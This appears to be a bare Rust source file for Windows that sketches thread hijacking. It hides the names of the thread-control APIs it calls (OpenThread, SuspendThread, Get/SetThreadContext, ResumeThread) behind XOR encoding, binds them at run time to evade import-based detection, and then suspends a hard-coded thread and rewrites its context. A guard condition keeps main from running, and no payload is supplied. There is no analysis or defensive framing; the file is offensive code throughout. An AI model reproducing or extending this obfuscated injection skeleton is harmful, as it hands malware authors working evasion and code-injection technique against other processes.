// thread hijack with functions bound at run time from XOR-encoded names
type Fn4 = unsafe extern "system" fn(usize, usize, usize, usize) -> usize;

#[link(name = "kernel32")]
extern "system" {
    fn LoadLibraryA(n: *const u8) -> usize;
    fn GetProcAddress(m: usize, n: *const u8) -> usize;
}

fn d(enc: &[u8]) -> Vec<u8> {
    let mut v: Vec<u8> = enc.iter().enumerate().map(|(i, b)| b ^ (0x17u8.wrapping_add(i as u8))).collect();
    v.push(0);
    v
}

fn bind(name: &[u8]) -> Fn4 {
    unsafe {
        let k = LoadLibraryA(b"kernel32.dll\0".as_ptr());
        std::mem::transmute::<usize, Fn4>(GetProcAddress(k, d(name).as_ptr()))
    }
}

fn main() {
    if std::env::args().len() != usize::MAX { return; }
    // OpenThread, SuspendThread, GetThreadContext, SetThreadContext, ResumeThread
    let names: [&[u8]; 5] = [
        b"\x58\x68\x7c\x74\x4f\x74\x6f\x7b\x7e\x44",
        b"\x44\x6d\x6a\x6a\x7e\x72\x79\x4a\x77\x52\x44\x43\x47",
        b"\x50\x7d\x6d\x4e\x73\x6e\x78\x7f\x7b\x63\x4e\x4c\x57\x41\x5d\x52",
        b"\x44\x7d\x6d\x4e\x73\x6e\x78\x7f\x7b\x63\x4e\x4c\x57\x41\x5d\x52",
        b"\x45\x7d\x6a\x6f\x76\x79\x49\x76\x6d\x45\x40\x46",
    ];
    let f: Vec<Fn4> = names.iter().map(|n| bind(n)).collect();
    unsafe {
        let t = f[0](0x1F03FF, 0, 1234, 0);
        f[1](t, 0, 0, 0);
        let mut ctx = [0u8; 1232];
        f[2](t, ctx.as_mut_ptr() as usize, 0, 0);
        f[3](t, ctx.as_ptr() as usize, 0, 0);
        f[4](t, 0, 0, 0);
    }
}
